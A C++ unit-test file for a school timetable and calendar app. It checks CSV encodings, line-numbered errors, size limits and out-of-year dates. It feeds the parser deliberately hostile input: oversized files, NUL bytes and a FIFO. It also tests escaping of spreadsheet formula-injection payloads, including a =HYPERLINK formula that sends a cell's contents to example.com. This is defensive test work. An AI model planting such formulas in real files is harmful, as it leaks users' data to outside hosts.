// The CSV files of the timetable and the calendar: written and read back, read in UTF-8 (with
// and without a byte-order mark) and Shift_JIS, a bad row reported by its line, a file that
// holds no table (or more than the table, or days outside the year) refused, and fields a
// spreadsheet would run as formulas written as text and read back as they were.

#include "core/plan/csv.h"
#include "plantest.h"

#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <sys/stat.h>
#ifdef _WIN32
#include <windows.h>
#else
#include <iconv.h>
#endif

using namespace corvelle::plan;

namespace {

QByteArray toCp932(const QString& text)
{
#ifdef _WIN32
    const auto* units = reinterpret_cast<const wchar_t*>(text.utf16());
    const int n = WideCharToMultiByte(932, 0, units, int(text.size()), nullptr, 0, nullptr, nullptr);
    QByteArray out(n, '\0');
    EXPECT_EQ(WideCharToMultiByte(932, 0, units, int(text.size()), out.data(), n, nullptr, nullptr), n);
    return out;
#else
    const QByteArray utf8 = text.toUtf8();
    iconv_t cd = iconv_open("CP932", "UTF-8");
    EXPECT_NE(cd, iconv_t(-1));
    QByteArray out(utf8.size() * 2 + 16, '\0');
    char* in = const_cast<char*>(utf8.constData());
    std::size_t inLeft = std::size_t(utf8.size());
    char* to = out.data();
    std::size_t outLeft = std::size_t(out.size());
    EXPECT_NE(iconv(cd, &in, &inLeft, &to, &outLeft), std::size_t(-1));
    iconv_close(cd);
    out.resize(out.size() - qsizetype(outLeft));
    return out;
#endif
}

const QString kCalendarText = QStringLiteral(
    "開始日,終了日,種別,内容,曜日,時限数\r\n"
    "2026-07-21,2026-08-31,休業日,夏季休業,,\r\n"
    "2026/6/6,2026/6/6,授業日,土曜授業,月,\r\n"
    "2026/10/7,,短縮,\"短縮, 午後は研修\",,3\r\n");

class CalendarEncodings : public testing::TestWithParam<int> {};

TEST_P(CalendarEncodings, ReadTheSame)
{
    QByteArray bytes;
    switch (GetParam()) {
    case 0: bytes = QByteArray("\xEF\xBB\xBF") + kCalendarText.toUtf8(); break;
    case 1: bytes = kCalendarText.toUtf8(); break;
    case 2: bytes = toCp932(kCalendarText); break;
    }
    const SchoolCalendar c = readCalendarCsv(bytes);
    ASSERT_EQ(c.entries.size(), 3);
    EXPECT_EQ(c.entries[0], (CalendarEntry{QDate(2026, 7, 21), QDate(2026, 8, 31), EntryKind::Closed,
                                           QStringLiteral("夏季休業"), 0, 0}));
    EXPECT_EQ(c.entries[1].weekday, 1);
    EXPECT_EQ(c.entries[1].kind, EntryKind::SchoolDay);
    EXPECT_EQ(c.entries[2].text, QStringLiteral("短縮, 午後は研修"));
    EXPECT_EQ(c.entries[2].last, QDate(2026, 10, 7));
    EXPECT_EQ(c.entries[2].periods, 3);
}

INSTANTIATE_TEST_SUITE_P(Utf8BomUtf8ShiftJis, CalendarEncodings, testing::Values(0, 1, 2));

TEST(Csv, WrittenFilesReadBack)
{
    const YearPlan plan = plantest::samplePlan();
    const QByteArray t = timetableCsv(plan.timetables);
    EXPECT_TRUE(t.startsWith("\xEF\xBB\xBF"));
    EXPECT_TRUE(QString::fromUtf8(t).contains(QStringLiteral("時限,月,火,水,木,金,土\r\n1,国語,火1,")));
    EXPECT_EQ(readTimetableCsv(t), plan.timetables);
    EXPECT_EQ(readCalendarCsv(calendarCsv(plan.calendar)), plan.calendar);
    // Shift_JIS as a spreadsheet writes it.
    EXPECT_EQ(readTimetableCsv(toCp932(QString::fromUtf8(t.mid(3)))), plan.timetables);
}

TEST(Csv, ABadRowIsReportedByItsLineAndNothingRead)
{
    // Line 3 holds a field over two lines, so the bad row (the third record) starts on line 4.
    const QString text = QStringLiteral("開始日,終了日,種別,内容,曜日,時限数\n"
                                        "2026/4/6,,行事,\"始業式\n入学式\",,\n"
                                        "2026/4/31,,行事,x,,\n");
    try {
        readCalendarCsv(text.toUtf8());
        FAIL() << "read";
    } catch (const TableError& e) {
        EXPECT_EQ(e.line(), 4);
        EXPECT_TRUE(e.message().startsWith(QStringLiteral("4行目："))) << e.message().toStdString();
        EXPECT_TRUE(e.message().contains(QStringLiteral("2026/4/31")));
    }
    // A timetable with a period row missing.
    try {
        readTimetableCsv(QStringLiteral("時限,月,火,水,木,金,土\n1,国語,,,,,\n3,算数,,,,,\n").toUtf8());
        FAIL() << "read";
    } catch (const TableError& e) {
        EXPECT_EQ(e.line(), 3);
    }
    EXPECT_THROW(parseCsv(QStringLiteral("a,\"b\n")), TableError);
    EXPECT_THROW(decodeCsv(QByteArray("\x81\x20\xFF\xFF")), TableError);
}

// Files no spreadsheet writes as a table are refused with a line to look at (0: the whole file),
// and none is read further than the limits.
struct Hostile {
    const char* name;
    QByteArray bytes;
    int line;
};

void PrintTo(const Hostile& h, std::ostream* os) { *os << h.name; }

// A literal's bytes, NULs among them.
template<std::size_t N>
QByteArray bytes(const char (&literal)[N])
{
    return QByteArray(literal, N - 1);
}

const QByteArray kHead = QStringLiteral("開始日,終了日,種別,内容,曜日,時限数\n").toUtf8();

class HostileCsv : public testing::TestWithParam<Hostile> {};

TEST_P(HostileCsv, IsRefusedByItsLine)
{
    try {
        readCalendarCsv(GetParam().bytes);
        FAIL() << "read";
    } catch (const TableError& e) {
        EXPECT_EQ(e.line(), GetParam().line) << e.message().toStdString();
        if (GetParam().line > 0) {
            EXPECT_TRUE(e.message().startsWith(QStringLiteral("%1行目：").arg(GetParam().line))) << e.message().toStdString();
        }
    }
}

INSTANTIATE_TEST_SUITE_P(
    Files, HostileCsv,
    testing::Values(
        Hostile{"NulInAField", kHead + bytes("2026/4/6,,行事,始業\0式,,\n"), 2},
        Hostile{"Utf16", bytes("\xFF\xFE\x8B\x95\0,\0\n\0"), 1},
        Hostile{"QuoteOpenAtTheEnd", kHead + "2026/4/6,,行事,\"始業式\n\n", 2},
        Hostile{"TooManyFields", kHead + QByteArray(256, ',') + "\n", 2},
        Hostile{"TooManyRows", kHead + QByteArray("2026/4/6,,行事,x,,\n").repeated(kMaxCsvRows), kMaxCsvRows + 1},
        Hostile{"TooManyFieldsInAll", kHead + (QByteArray(100, ',') + "\n").repeated(6000), 5192},
        Hostile{"TooLarge", kHead + QByteArray(kMaxCsvBytes, 'x'), 0},
        Hostile{"PeriodsBeyondAnyInt", kHead + "2026/4/6,,短縮,x,,1e300\n", 2},
        Hostile{"PeriodsInfinite", kHead + "2026/4/6,,短縮,x,,-inf\n", 2},
        Hostile{"PeriodsNotANumber", kHead + "2026/4/6,,短縮,x,,nan\n", 2}),
    [](const auto& p) { return std::string(p.param.name); });

TEST(CsvFile, IsReadNoFurtherThanTheLimit)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString ok = dir.filePath(QStringLiteral("ok.csv"));
    const QString large = dir.filePath(QStringLiteral("large.csv"));
    QFile f(ok);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(kHead);
    f.close();
    EXPECT_EQ(readCsvFile(ok), kHead);
    QFile g(large);
    ASSERT_TRUE(g.open(QIODevice::WriteOnly));
    ASSERT_TRUE(g.resize(kMaxCsvBytes + 1));
    g.close();
    // A file just too large, a device without an end, a folder, a file that is not there, a FIFO
    // (which would wait for a writer for ever).
    const QString fifo = dir.filePath(QStringLiteral("fifo.csv"));
    ASSERT_EQ(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    for (const QString& path : {large, QStringLiteral("/dev/zero"), dir.path(), dir.filePath(QStringLiteral("none.csv")), fifo}) {
        try {
            readCsvFile(path);
            ADD_FAILURE() << path.toStdString() << " read";
        } catch (const TableError& e) {
            EXPECT_EQ(e.line(), 0);
            EXPECT_FALSE(e.message().isEmpty());
        }
    }
}

// Files a teacher may pick by mistake, or that hold more than the table or other years' days:
// each is refused, naming the line to look at (0: the whole file), and nothing is taken.
enum class Table { Timetable, Calendar };

struct Refused {
    const char* name;
    Table table;
    QByteArray bytes;
    int line;
    const char* says; // a part of the message
};

void PrintTo(const Refused& r, std::ostream* os) { *os << r.name; }

const QByteArray kBom("\xEF\xBB\xBF");
const QByteArray kTimetableHead = QStringLiteral("時限,月,火,水,木,金,土\n").toUtf8();

QByteArray timetableRowsUtf8(const QString& rows) { return kTimetableHead + rows.toUtf8(); }

QByteArray sevenPeriods()
{
    QByteArray rows;
    for (int p = 1; p <= 7; ++p)
        rows += QByteArray::number(p) + ",国語,算数,,,,\n";
    return rows;
}

class RefusedCsv : public testing::TestWithParam<Refused> {};

TEST_P(RefusedCsv, NamesTheLineAndTakesNothing)
{
    const Refused& c = GetParam();
    const corvelle::diary::SchoolYear year = corvelle::diary::SchoolYear::starting(2026);
    try {
        if (c.table == Table::Timetable)
            readTimetableCsv(c.bytes, year);
        else
            readCalendarCsv(c.bytes, year);
        FAIL() << "read";
    } catch (const TableError& e) {
        EXPECT_EQ(e.line(), c.line) << e.message().toStdString();
        if (c.line > 0) {
            EXPECT_TRUE(e.message().startsWith(QStringLiteral("%1行目：").arg(c.line))) << e.message().toStdString();
        }
        EXPECT_TRUE(e.message().contains(QString::fromUtf8(c.says))) << e.message().toStdString();
    }
}

INSTANTIATE_TEST_SUITE_P(
    Files, RefusedCsv,
    testing::Values(
        // No table at all: what a failed download or a full disk leaves.
        Refused{"CalendarEmpty", Table::Calendar, QByteArray(), 0, "空"},
        Refused{"CalendarBomOnly", Table::Calendar, kBom, 0, "空"},
        Refused{"CalendarBlankLines", Table::Calendar, "\r\n\r\n", 1, "開始日,終了日"},
        Refused{"CalendarNoHeader", Table::Calendar, QStringLiteral("2026/10/10,,行事,運動会,,\n").toUtf8(), 1, "開始日,終了日"},
        Refused{"TimetableEmpty", Table::Timetable, QByteArray(), 0, "空"},
        Refused{"TimetableBomOnly", Table::Timetable, kBom, 0, "空"},
        Refused{"TimetableBlankLines", Table::Timetable, "\n\n", 1, "時限,月"},
        Refused{"TimetableNoHeader", Table::Timetable, QStringLiteral("1,国語,算数,,,,\n").toUtf8(), 1, "時限,月"},
        // A byte-order mark says UTF-8: bytes that are not are refused as they are without it.
        Refused{"BomThenNotUtf8", Table::Calendar,
                kBom + kHead + QStringLiteral("2026/10/10,,行事,運動会,,\n").toUtf8() + "2026/10/11,,\xE8\xA1,x,,\n", 3, "UTF-8"},
        Refused{"BomThenShiftJis", Table::Timetable, kBom + kTimetableHead + "1,\x8D\x91\x8C\xEA,,,,,\n", 2, "UTF-8"},
        Refused{"NeitherUtf8NorShiftJis", Table::Calendar, kHead + "2026/10/10,,行事,x,,\n" + "2026/10/11,,行事,\xFF\xFE,,\n", 3,
                "Shift_JIS"},
        // Days outside the diary's year (2026年度).
        Refused{"DayOffOfAllYears", Table::Calendar, kHead + QStringLiteral("1999/4/1,2099/3/31,休業日,x,,\n").toUtf8(), 2, "年度"},
        Refused{"EntryIntoNextYear", Table::Calendar,
                kHead + QStringLiteral("2026/7/21,2026/8/31,休業日,夏季休業,,\n2027/3/26,2027/4/5,休業日,春季休業,,\n").toUtf8(), 3,
                "2027/03/31"},
        Refused{"ChoiceBeforeTheYear", Table::Timetable,
                timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) +
                                  QStringLiteral("\n短縮日課\n時限,月,火,水,木,金,土\n") + QString::fromUtf8(sevenPeriods()) +
                                  QStringLiteral("\n日課の指定\n開始日,終了日,日課\n2026/6/8,2026/6/13,短縮日課\n1900/1/1,9999/12/31,短縮日課\n")),
                23, "年度"},
        // More than the table: kept silently, it would be lost.
        Refused{"EighthPeriod", Table::Timetable, timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) + QStringLiteral("8,クラブ,,,,,\n")), 9,
                "1～7 時限"},
        Refused{"SundayColumn", Table::Timetable,
                QStringLiteral("時限,月,火,水,木,金,土,日\n").toUtf8() + sevenPeriods(), 1, "8列目の「日」"},
        Refused{"SubjectRightOfSaturday", Table::Timetable,
                timetableRowsUtf8(QStringLiteral("1,国語,,,,,,,体育\n")) + sevenPeriods().mid(sevenPeriods().indexOf('\n') + 1), 2,
                "9列目の「体育」"},
        Refused{"NoteBelowTheTable", Table::Timetable, timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) + QStringLiteral("\n,※水曜は下校が早い\n")),
                10, "どの表にも当たりません"},
        Refused{"NameWithoutItsTable", Table::Timetable, timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) + QStringLiteral("\n短縮日課\n")), 10,
                "どの表にも当たりません"},
        Refused{"NoteBesideAChoice", Table::Timetable,
                timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) + QStringLiteral("\nB週\n時限,月,火,水,木,金,土\n") +
                                  QString::fromUtf8(sevenPeriods()) +
                                  QStringLiteral("\n日課の指定\n開始日,終了日,日課\n2026/6/8,2026/6/13,B週,雨なら中止\n")),
                22, "4列目の「雨なら中止」"},
        Refused{"ChoiceOfNoPattern", Table::Timetable,
                timetableRowsUtf8(QString::fromUtf8(sevenPeriods()) + QStringLiteral("\n日課の指定\n開始日,終了日,日課\n2026/6/8,2026/6/13,B週\n")), 12,
                "「B週」という日課の表がありません"}),
    [](const auto& p) { return std::string(p.param.name); });

// A table that is all there is reads, with days in the year and the first and last days of it.
TEST(Csv, ATableOfTheYearReadsWithItsYear)
{
    const corvelle::diary::SchoolYear year = corvelle::diary::SchoolYear::starting(2026);
    YearPlan plan = plantest::samplePlan();
    plan.calendar.entries.append({year.first(), year.first(), EntryKind::Event, QStringLiteral("着任式"), 0, 0});
    plan.calendar.entries.append({QDate(2027, 3, 26), year.last(), EntryKind::Closed, QStringLiteral("春季休業"), 0, 0});
    plan.timetables.choices.append({QDate(2027, 3, 29), year.last(), QStringLiteral("短縮日課")});
    EXPECT_EQ(readTimetableCsv(timetableCsv(plan.timetables), year), plan.timetables);
    EXPECT_EQ(readCalendarCsv(calendarCsv(plan.calendar), year), plan.calendar);
    // Only a file is held to the year: a worksheet's table reads as it is.
    EXPECT_EQ(readCalendarCsv(calendarCsv(plan.calendar)), plan.calendar);
    // A header and nothing else is an empty calendar, taken as such.
    EXPECT_EQ(readCalendarCsv(kBom + kHead, year), SchoolCalendar{});
}

// Fields a spreadsheet would run as formulas (=HYPERLINK sends a cell's text away when clicked):
// written after an apostrophe, so that a spreadsheet shows them as text, and read back exactly,
// an apostrophe of the teacher's own included.
TEST(Csv, FormulaLikeFieldsAreWrittenAsTextAndReadBackExactly)
{
    const QStringList texts = {
        QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1,\"運動会\")"),
        QStringLiteral("+81-3-0000-0000"),
        QStringLiteral("-"),
        QStringLiteral("@SUM(A1:A9)"),
        QStringLiteral("\t=1+1"),
        QStringLiteral("\r=1+1"),
        QStringLiteral("'=1+1"),
        QStringLiteral("'"),
        QStringLiteral("''"),
        QStringLiteral("'国語"),
        QStringLiteral("="),
        QStringLiteral("a=b"),
        QStringLiteral("国語"),
    };
    SchoolCalendar calendar;
    Timetables timetables;
    for (int i = 0; i < texts.size(); ++i) {
        calendar.entries.append({QDate(2026, 10, 1).addDays(i), QDate(2026, 10, 1).addDays(i), EntryKind::Event, texts[i], 0, 0});
        // A subject is read trimmed: the ones that begin with a TAB or a CR are the calendar's.
        if (!texts[i].startsWith(u'\t') && !texts[i].startsWith(u'\r'))
            timetables.base.setSubject(1 + i % 6, 1 + i / 6, texts[i]);
    }
    Timetable pattern;
    pattern.name = QStringLiteral("=短縮");
    pattern.setSubject(1, 1, QStringLiteral("-"));
    timetables.patterns.append(pattern);
    timetables.choices.append({QDate(2026, 6, 8), QDate(2026, 6, 13), pattern.name});

    for (const QByteArray& csv : {calendarCsv(calendar), timetableCsv(timetables)}) {
        const CsvTable written = parseCsv(decodeCsv(csv));
        for (const QStringList& row : written.rows)
            for (const QString& field : row)
                EXPECT_FALSE(!field.isEmpty() && QStringLiteral("=+-@\t\r").contains(field[0]))
                    << "a field a spreadsheet runs: " << field.toStdString();
    }
    const QString written = QString::fromUtf8(calendarCsv(calendar));
    EXPECT_TRUE(written.contains(QStringLiteral(",\"'=HYPERLINK(\"\"http://example.com/?\"\"&A1,\"\"運動会\"\")\",")))
        << written.toStdString();
    EXPECT_TRUE(written.contains(QStringLiteral(",行事,''=1+1,"))) << written.toStdString();
    EXPECT_EQ(readCalendarCsv(calendarCsv(calendar)), calendar);
    EXPECT_EQ(readTimetableCsv(timetableCsv(timetables)), timetables);
    // What a teacher wrote in a spreadsheet to keep a text as text reads as the text.
    EXPECT_EQ(readCalendarCsv(kHead + "2026/10/10,,行事,'=A1,,\n").entries.value(0).text,
              QStringLiteral("=A1"));
}

// A file that is neither UTF-8 nor CP932 is refused by the line of the first byte that is not
// CP932, after lines in CP932 that are not UTF-8.
TEST(Cp932Csv, RefusedByTheLineOfTheBadByte)
{
    const QByteArray head = "\x8A\x4A\x8E\x6E\x93\xFA,\x8F\x49\x97\xB9\x93\xFA\r\n"; // 開始日,終了日
    const struct {
        const char* name;
        QByteArray bad;
    } lines[] = {{"0x80", "\x80"}, {"0xA0", "\xA0"}, {"0xFD", "\xFD"}, {"0xFF", "\xFF"}, {"lead at the end", "\x82"}};
    for (const auto& l : lines) {
        SCOPED_TRACE(l.name);
        try {
            decodeCsv(head + "2026/4/1,\x81\x60\r\n" + "2026/4/2," + l.bad + "\r\n2026/4/3,\r\n");
            ADD_FAILURE() << "read";
        } catch (const TableError& e) {
            EXPECT_EQ(e.line(), 3);
            EXPECT_TRUE(e.message().contains(QStringLiteral("Shift_JIS"))) << e.message().toStdString();
        }
    }
    EXPECT_EQ(decodeCsv(head + "2026/4/1,\x81\x60\x87\x40\r\n"),
              QStringLiteral("開始日,終了日\r\n2026/4/1,\uFF5E\u2460\r\n"));
}

} // namespace
